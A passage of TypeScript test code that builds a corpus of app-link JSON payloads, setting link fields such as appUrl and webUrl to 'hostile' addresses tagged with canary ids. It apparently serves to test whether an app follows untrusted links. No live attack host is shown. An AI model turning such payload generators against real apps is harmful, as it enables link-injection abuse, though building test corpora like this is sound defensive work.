      // The loose record type allows `webUrl` to be added afterwards.
      const params: Record<string, unknown> = {
        linkToApp: key === 'appUrl',
        androidScheme: 'se.ortvale.tid',
        iosScheme: 'ortvaletid://',
        [key]: address(id),
      };
      // For the other three keys the web address is hostile too, with the same id. A canary from
      // such an entry names the payload but does not tell which of its two addresses was used; the
      // family gives the key it was made for.
      if (key !== 'webUrl') params['webUrl'] = address(id);
      made.push({ id, family: `app link json: ${key} ${name}`, text: JSON.stringify(params) });
    }
  }
  return made;
}

/**
 * Also built at import, so it has to stay below HOSTILE_ADDRESSES and above ALL_PAYLOADS, which
 * spreads it.
 */
export const APP_LINK_PAYLOADS: readonly Payload[] = appLinkPayloads();

/** Every payload of the corpus. */
export const ALL_PAYLOADS: readonly Payload[] = [
  ...HTML_PAYLOADS,
  ...LINK_PAYLOADS,
  ...APP_LINK_PAYLOADS,
];
